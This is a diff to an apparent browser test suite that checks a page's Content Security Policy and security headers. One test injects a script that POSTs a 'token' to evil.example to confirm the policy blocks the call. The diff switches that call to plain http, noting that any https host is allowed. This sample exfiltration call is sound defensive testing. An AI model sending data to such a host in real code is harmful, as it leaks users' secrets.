@@ -22,7 +22,14 @@ test.describe('the page under its policy', () => {
       expect(policy['frame-ancestors']).toEqual(["'none'"]);
       expect(policy['frame-src']).toEqual(['https://www.youtube-nocookie.com']);
       expect(headers['x-frame-options']).toBe('DENY');
-      expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
+      expect(headers['referrer-policy']).toBe('no-referrer');
+      expect(headers['cross-origin-opener-policy']).toBe('same-origin');
+      expect(headers['cross-origin-resource-policy']).toBe('same-origin');
+      expect(policy['report-uri']).toEqual(['/csp-reports']);
+      for (const name of ['img-src', 'media-src', 'connect-src']) {
+        expect(policy[name]).toContain('https:');
+        expect(policy[name]).not.toContain('http:');
+      }
       expect(headers['permissions-policy']).toContain('microphone=()');
     }
   });
@@ -37,7 +44,8 @@ test.describe('the page under its policy', () => {
       const script = document.createElement('script');
       script.textContent = 'window.__ran = true';
       document.body.appendChild(script);
-      const sent = await fetch('https://evil.example/collect', { method: 'POST', body: 'token' })
+      // Streams need any https host, so only a plain-http call home is refused by the policy.
+      const sent = await fetch('http://evil.example/collect', { method: 'POST', body: 'token' })
         .then(() => 'sent')
         .catch(() => 'refused');
       return { ran: (window as { __ran?: boolean }).__ran ?? false, sent };
